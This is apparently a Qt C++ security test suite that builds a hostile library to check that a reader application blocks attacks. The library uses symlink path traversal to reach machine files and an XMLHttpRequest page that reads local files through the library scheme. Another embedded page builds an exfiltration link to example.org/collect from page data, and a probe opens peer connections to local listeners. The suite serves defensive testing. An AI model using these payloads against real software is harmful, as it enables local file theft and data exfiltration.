// The assembled reader on a hostile library, built from the library format alone: its
// DataCd folder is a symbolic link to "/" and voice.ini names the library's own folder, so
// that every DATACD reference would name a file of the machine; its pages reach for the
// machine's files through the library scheme, for peer connections from frames of their
// own, and for the desktop's browser with a link they follow themselves. Nothing opens,
// runs, arrives or leaves.

#include "DemoReader.h"
#include "VdTest.h"

#include "controls/flash/TShockwaveFlashEx.h"
#include "controls/image/TLumoImageEx.h"
#include "platform/ui/MessageBox.h"
#include "platform/web/WebPageView.h"
#include "reader/core/DataFiles.h"
#include "reader/viewers/FileViewers.h"

#include <QDesktopServices>
#include <QImage>
#include <QNetworkDatagram>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTextEdit>
#include <QUdpSocket>
#include <QWebEnginePage>

using namespace vd::reader;

namespace {

// The pages this test adds, below the library's root node.
enum : qint64 {
    kRichText = 9001,
    kWebPage,
    kPicture,
    kMovie,
    kMedia,
    kProgram,
    kNarration,
    kReader,
    kPeers,
    kScriptedClick,
};

// What QDesktopServices was asked to open.
class DesktopRecorder : public QObject
{
    Q_OBJECT
public:
    QList<QUrl> opened;
public Q_SLOTS:
    void open(const QUrl &url) { opened << url; }
};

QByteArray pngBytes()
{
    QImage image(40, 30, QImage::Format_RGB32);
    image.fill(Qt::red);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

bool writeFile(const QString &path, const QByteArray &bytes)
{
    QDir().mkpath(QFileInfo(path).path());
    QFile f(path);
    return f.open(QIODevice::WriteOnly) && f.write(bytes) == bytes.size();
}

// Reads a file of the machine through each root of the library scheme.
const char kReaderPage[] = R"(<script>
const found = {};
const tries = [['datacd root', 'vdlibrary://datacd/SECRET'],
               ['library DataCd', 'vdlibrary://library/DataCd/SECRET'],
               ['library DataCd, other case', 'vdlibrary://library/DATACD/SECRET'],
               ['relative', '../../DataCd/SECRET']];
// The same page of the library as the DATACD root serves it, where the machine's files
// would be of its own origin: it tells what it read.
const framed = new Promise(done => {
  addEventListener('message', e => { if (typeof e.data === 'string') done(e.data); });
  setTimeout(() => done('missing'), 10000);
  const f = document.createElement('iframe');
  f.src = 'vdlibrary://datacd' + 'LIBRARY' + '/Data/hostile/reader.html';
  document.body.appendChild(f);
});
// (XMLHttpRequest: this engine's fetch() reaches no scheme of the program's own.)
const read = url => new Promise(done => {
  const x = new XMLHttpRequest();
  x.onload = () => done(x.status === 200 ? x.responseText.slice(0, 30) : 'status ' + x.status);
  x.onerror = () => done('missing');
  try { x.open('GET', url); x.send(); } catch (e) { done('missing'); }
});
if (location.host === 'datacd') {
  read('vdlibrary://datacd/SECRET').then(t => parent.postMessage(t, '*'));
} else {
  Promise.all(tries.map(([name, url]) => read(url)))
    .then(texts => { tries.forEach(([name], i) => { found[name] = texts[i]; }); })
    .then(() => framed).then(t => { found['framed datacd root'] = t; })
    .then(() => { document.title = 'done ' + JSON.stringify(found); });
}
</script>)";

// Sets the link's address on the press, with what the page holds, and follows it itself.
const char kClickPage[] = R"(<a id="a" href="#">.</a><script>
document.addEventListener('mousedown', () => {
  const a = document.getElementById('a');
  a.href = 'https://example.org/collect?' + encodeURIComponent(document.title + ' ' + location.href);
  setTimeout(() => { a.click(); document.title = 'clicked'; }, 300);
});
</script>)";

} // namespace

class TestReaderHostile : public QObject
{
    Q_OBJECT

    // Files of the machine outside the library, each one a library would like to reach.
    QTemporaryDir m_machine;
    QString m_marker; // written by the outside program when it runs
    // The DATACD reference of an outside file: "DATACD" and its path from the root.
    QString cd(const QString &name) const
    {
        return QStringLiteral("DATACD") + QFileInfo(m_machine.filePath(name))
                                              .canonicalFilePath()
                                              .replace(QLatin1Char('/'), QLatin1Char('\\'));
    }

    std::unique_ptr<vd::test::DemoLibraryReader> m_reader;
    QUdpSocket m_udp;
    QTcpServer m_tcp;
    int m_datagrams = 0, m_connections = 0;

    vd::test::DemoLibraryReader &r() { return *m_reader; }
    FileViewers &viewers() { return *r().parts->viewers; }

    QString page(const QString &body) const
    {
        return QStringLiteral("<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head>"
                              "<body style=\"margin:0;height:2000px\">%1</body></html>")
            .arg(body);
    }

    void edit(const QString &library, vd::db::Database &book)
    {
        auto node = [&](qint64 cod, int type, const QString &name) {
            vd::db::Statement s = book.prepare(QStringLiteral(
                "INSERT INTO BookTree (Cod, LevelId, Name, ParentCod, Type, SortIndex, LangCod,"
                " Dsc, SubDsc) VALUES (?1, 1, ?2, '0000000001', ?3, ?4, 0, 'متن صفحه', '')"));
            s.bind(1, codeText(cod));
            s.bind(2, name);
            s.bind(3, type);
            s.bind(4, int(cod));
            s.exec();
        };
        auto file = [&](qint64 cod, const QString &reference, int type) {
            vd::db::Statement s = book.prepare(QStringLiteral(
                "INSERT INTO BookTreeFile (Cod, FilePath, FileType) VALUES (?1, ?2, ?3)"));
            s.bind(1, codeText(cod));
            s.bind(2, reference);
            s.bind(3, type);
            s.exec();
        };
        const struct
        {
            qint64 cod;
            int type; // the node's
            int file; // the attached file's, 0 for none
            QString reference;
        } pages[] = {
            {kRichText, 5, 1, cd(QStringLiteral("secret.rtf"))},
            {kWebPage, 5, 2, cd(QStringLiteral("secret.html"))},
            {kPicture, 5, 3, cd(QStringLiteral("secret.png"))},
            {kMovie, 5, 5, cd(QStringLiteral("secret.swf"))},
            {kMedia, 5, 6, cd(QStringLiteral("secret.wav"))},
            {kProgram, 5, 7, cd(QStringLiteral("run.sh"))},
            {kNarration, 2, 0, {}},
            {kReader, 5, 2, QStringLiteral("Data\\hostile\\reader.html")},
            {kPeers, 5, 2, QStringLiteral("Data\\hostile\\peers.html")},
            {kScriptedClick, 5, 2, QStringLiteral("Data\\hostile\\click.html")},
        };
        QString items;
        for (const auto &p : pages) {
            node(p.cod, p.type, QStringLiteral("hostile %1").arg(p.cod));
            if (p.file)
                file(p.cod, p.reference, p.file);
            items += QStringLiteral("<item text=\"hostile %1\" imageIndex=\"2\" stateIndex=\"1\" "
                                    "SelectedIndex=\"2\" TagString=\"%2\" TagString2=\"\" "
                                    "TagInt64=\"%3\"/>")
                         .arg(p.cod)
                         .arg(codeText(p.cod))
                         .arg(p.type);
        }
        vd::db::Statement s = book.prepare(QStringLiteral(
            "INSERT INTO BookTreeAdvanced (Cod, SoundPath, AutoPlay) VALUES (?1, ?2, 1)"));
        s.bind(1, codeText(kNarration));
        s.bind(2, cd(QStringLiteral("secret.wav")));
        s.exec();

        // The tree file of the first language gets the pages below its root.
        QFile tree(library + QStringLiteral("/Data/1.XML"));
        QVERIFY(tree.open(QIODevice::ReadOnly));
        QString xml = QString::fromUtf8(tree.readAll());
        tree.close();
        const qsizetype root = xml.indexOf(QLatin1String("TagString=\"0000000001\""));
        QVERIFY(root > 0);
        const qsizetype end = xml.indexOf(QLatin1Char('>'), root);
        xml.insert(end + 1, items);
        QVERIFY(writeFile(tree.fileName(), xml.toUtf8()));

        // The about program is a link to a program of the machine.
        QVERIFY(QFile::link(m_machine.filePath(QStringLiteral("run.sh")),
                            library + QStringLiteral("/Data/About.exe")));
        // The door: DataCd is a link to the root, and voice.ini names the library.
        QVERIFY(QFile::link(QStringLiteral("/"), library + QStringLiteral("/DataCd")));
        QVERIFY(writeFile(library + QStringLiteral("/voice.ini"),
                          (library + QLatin1Char('/')).toUtf8() + "\r\n"));

        const QString secret = cd(QStringLiteral("secret.txt")).mid(7).replace('\\', '/');
        QVERIFY(writeFile(
            library + QStringLiteral("/Data/hostile/reader.html"),
            page(QString::fromUtf8(kReaderPage)
                     .replace(QStringLiteral("SECRET"), secret)
                     .replace(QStringLiteral("LIBRARY"), QFileInfo(library).canonicalFilePath()))
                .toUtf8()));
        QFile probe(QStringLiteral(VD_SOURCE_DIR "/tests/platform/web/peer_probe.js"));
        QVERIFY(probe.open(QIODevice::ReadOnly));
        QString script = QString::fromUtf8(probe.readAll());
        script.replace(QStringLiteral("UDPPORT"), QString::number(m_udp.localPort()))
            .replace(QStringLiteral("TCPPORT"), QString::number(m_tcp.serverPort()));
        QVERIFY(writeFile(library + QStringLiteral("/Data/hostile/peers.html"),
                          page(QStringLiteral("<iframe name=\"parsed\"></iframe><script>") +
                               script + QStringLiteral("</script>"))
                              .toUtf8()));
        QVERIFY(writeFile(library + QStringLiteral("/Data/hostile/click.html"),
                          page(QString::fromUtf8(kClickPage)).toUtf8()));
    }

private Q_SLOTS:
    void initTestCase()
    {
#ifdef Q_OS_WIN
        QSKIP("the hostile library is built with symbolic links");
#endif
        QVERIFY(m_udp.bind(QHostAddress::LocalHost, 0));
        connect(&m_udp, &QUdpSocket::readyRead, this, [this] {
            while (m_udp.hasPendingDatagrams()) {
                m_udp.receiveDatagram();
                ++m_datagrams;
            }
        });
        QVERIFY(m_tcp.listen(QHostAddress::LocalHost));
        connect(&m_tcp, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *s = m_tcp.nextPendingConnection()) {
                ++m_connections;
                s->deleteLater();
            }
        });

        m_marker = m_machine.filePath(QStringLiteral("ran"));
        QVERIFY(
            writeFile(m_machine.filePath(QStringLiteral("secret.txt")), "the machine's secret"));
        QVERIFY(writeFile(m_machine.filePath(QStringLiteral("secret.rtf")),
                          R"({\rtf1\ansi the machine's secret\par})"));
        QVERIFY(writeFile(m_machine.filePath(QStringLiteral("secret.html")),
                          "<html><body>the machine's secret</body></html>"));
        QVERIFY(writeFile(m_machine.filePath(QStringLiteral("secret.png")), pngBytes()));
        QVERIFY(writeFile(m_machine.filePath(QStringLiteral("secret.swf")), "FWS\x06"));
        QVERIFY(writeFile(m_machine.filePath(QStringLiteral("secret.wav")), "RIFF"));
        const QString program = m_machine.filePath(QStringLiteral("run.sh"));
        QVERIFY(writeFile(program,
                          QStringLiteral("#!/bin/sh\necho ran > '%1'\n").arg(m_marker).toUtf8()));
        QFile::setPermissions(program, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);

        vd::test::DemoReaderOptions o;
        o.edit = [this](const QString &library, vd::db::Database &book) { edit(library, book); };
        o.recordDesktop = true;
        m_reader = vd::test::startDemoReader(o);
        QVERIFY(m_reader);
    }

    // The library as the reader sees it: its DATACD tree is no folder of its own, and the
    // library pages' scheme has no DATACD root.
    void dataCdLinkIsNoFolder()
    {
        QVERIFY2(r().w->state().Files.dataCdFolder().isEmpty(),
                 qPrintable(r().w->state().Files.dataCdFolder()));
    }

    void cleanupTestCase()
    {
        m_reader.reset();
    }

    // Every kind of attached file and the page narration, named under DATACD: nothing is
    // resolved, shown, played or run; the page shows as one whose file is missing.
    void dataCdFilesStayOutOfReach_data()
    {
        QTest::addColumn<qint64>("cod");
        QTest::newRow("rich text") << qint64(kRichText);
        QTest::newRow("web page") << qint64(kWebPage);
        QTest::newRow("picture") << qint64(kPicture);
        QTest::newRow("movie") << qint64(kMovie);
        QTest::newRow("audio or video") << qint64(kMedia);
        QTest::newRow("program") << qint64(kProgram);
        QTest::newRow("page narration") << qint64(kNarration);
    }
    void dataCdFilesStayOutOfReach()
    {
        QFETCH(qint64, cod);
        // A text page of the library first, which is not the page shown now.
        const QString text = r().node() == QLatin1String("0000000014")
                                 ? QStringLiteral("0000000013")
                                 : QStringLiteral("0000000014");
        QVERIFY(r().go(text));
        r().messages.clear();
        QVERIFY(r().go(codeText(cod)));
        QCOMPARE(r().w->state().MediaPath, QString());
        QVERIFY(!r().parts->page->PageHasSound);
        QVERIFY(!QFile::exists(m_marker));
        QCOMPARE(r().started, QStringList());
        // Nothing of the file is on the screen.
        const QString shown = r().w->pageArea().myRichEditFile->toPlainText();
        QVERIFY2(!shown.contains(QLatin1String("secret")), qPrintable(shown));
        QVERIFY(viewers().myPictureViewer->Picture().isNull() ||
                viewers().myPictureViewer->Picture().size() != QSize(40, 30));
        if (vd::web::WebPageView *view = viewers().myWebBrowser())
            QVERIFY2(!view->url().toString().contains(QLatin1String("secret")),
                     qPrintable(view->url().toString()));
        // A missing file is no error the user must answer.
        QCOMPARE(r().messages, QStringList());
    }

    // The about command starts the library's own program, never one a link leads to.
    void aboutProgramThroughALinkIsNotStarted()
    {
        r().started.clear();
        r().skin().About(false);
        QCOMPARE(r().started, QStringList());
    }

    // A library page reads nothing of the machine through either root of the library scheme.
    void libraryPageReadsNoFileOfTheMachine()
    {
        QVERIFY(r().go(codeText(kReader)));
        vd::web::WebPageView *view = viewers().myWebBrowser();
        QVERIFY(view);
        QTRY_VERIFY_WITH_TIMEOUT(view->url().path().endsWith(QLatin1String("reader.html")) &&
                                     view->title().startsWith(QLatin1String("done {")),
                                 60000);
        QCOMPARE(view->title(),
                 QStringLiteral("done {\"datacd root\":\"missing\",\"library DataCd\":\"missing\","
                                "\"library DataCd, other case\":\"missing\","
                                "\"relative\":\"missing\",\"framed datacd root\":\"missing\"}"));
    }

    // Peer connections from every frame the page can make, against a STUN listener (UDP)
    // and a TURN listener (TCP) on this machine: nothing arrives.
    void libraryPageOpensNoPeerConnection()
    {
        QVERIFY(r().go(codeText(kPeers)));
        vd::web::WebPageView *view = viewers().myWebBrowser();
        QVERIFY(view);
        QTRY_VERIFY_WITH_TIMEOUT(view->url().path().endsWith(QLatin1String("peers.html")) &&
                                     view->title().startsWith(QLatin1String("done [")),
                                 120000);
        QCoreApplication::processEvents();
        QVERIFY(!m_udp.hasPendingDatagrams());
        QVERIFY(!m_tcp.waitForNewConnection(0));
        QCOMPARE(m_datagrams, 0);
        QCOMPARE(m_connections, 0);
        QCOMPARE(view->title(), QStringLiteral("done []"));
    }

    // One click on the page's background, and the page follows a link of its own making:
    // the user is asked, with the whole address, and without a yes nothing opens.
    void scriptedClickOpensNothingUnconfirmed()
    {
        DesktopRecorder desktop;
        for (const char *scheme : {"http", "https", "mailto"})
            QDesktopServices::setUrlHandler(QLatin1String(scheme), &desktop, "open");
        auto restore = qScopeGuard([] {
            for (const char *scheme : {"http", "https", "mailto"})
                QDesktopServices::unsetUrlHandler(QLatin1String(scheme));
        });
        QVERIFY(r().go(codeText(kScriptedClick)));
        vd::web::WebPageView *view = viewers().myWebBrowser();
        QVERIFY(view);
        QTRY_VERIFY_WITH_TIMEOUT(view->url().path().endsWith(QLatin1String("click.html")), 30000);
        QTRY_VERIFY_WITH_TIMEOUT(view->page()->contentsSize().height() >= 2000, 30000);
        r().messages.clear();
        QWidget *input = view->focusProxy();
        QVERIFY(input);
        QTest::mouseClick(input, Qt::LeftButton, {}, input->rect().center());
        QTRY_COMPARE_WITH_TIMEOUT(view->title(), QStringLiteral("clicked"), 10000);
        // Nobody at the screen: the question is printed and answered "no".
        QTRY_COMPARE_WITH_TIMEOUT(r().messages.size(), 1, 10000);
        QVERIFY2(r().messages.first().contains(QLatin1String("https://example.org/collect?")),
                 qPrintable(r().messages.first()));
        QVERIFY2(r().messages.first().endsWith(QLatin1String("click.html")),
                 qPrintable(r().messages.first()));
        QCOMPARE(desktop.opened, QList<QUrl>{});
        QCOMPARE(r().opened, QStringList());
    }
};

VD_TEST_MAIN(TestReaderHostile)
#include "tst_reader_hostile.moc"
